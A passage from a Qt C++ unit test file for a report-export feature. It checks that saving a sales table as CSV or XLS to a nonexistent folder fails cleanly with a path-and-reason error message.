                                     {QStringLiteral("日期"), QStringLiteral("帳單號"), QStringLiteral("金額"), QStringLiteral("票券號")},
                                     {QStringLiteral("2024/05/01"), QStringLiteral("B01"), QStringLiteral("1,500"), QStringLiteral("TK'01")}}));
        // fvHeader is the file name the save dialog proposes.
        QCOMPARE(m.shown[0].text, QStringLiteral("本店銷售明細表"));
    }

    // A file that cannot be opened: the message with its name, nothing reported as saved.
    void cannotOpen_data()
    {
        QTest::addColumn<bool>("xls");
        QTest::newRow("csv") << false;
        QTest::newRow("xls") << true;
    }
    void cannotOpen()
    {
        QFETCH(bool, xls);
        TempInstall inst;
        ScriptedModal &m = Scripted();
        // The folder does not exist, so opening the output fails before anything is written.
        QString target = inst.root.path() + (xls ? QStringLiteral("/no such folder/a.xls") : QStringLiteral("/no such folder/a.csv"));
        m.answers.enqueue(target);
        TableRows report = SampleReport();
        SaveOutcome done = xls ? SaveDocXLS(QStringLiteral("frmPrint"), report, QString())
                               : SaveDocCSV(QStringLiteral("frmPrint"), report, QString());
        // the name, and on its own line what is wrong with it
        const QString reason = QStringLiteral("資料夾不存在: ") + inst.root.path() + QStringLiteral("/no such folder");
        // The message gives the path, then after a CRLF the reason. The outcome carries the same
        // reason and the path in file.
        QCOMPARE(m.Messages(), QStringList{QStringLiteral("無法開啟輸出檔:") + target + QStringLiteral("\r\n") + reason});
        QCOMPARE(done.file, target);
        QVERIFY(!done.ok);
        QCOMPARE(done.reason, reason);
        QVERIFY(!QFile::exists(target));
        QVERIFY(inst.readErr().isEmpty());
    }
};

QS412_TEST_MAIN(TestExport)
#include "tst_export.moc"
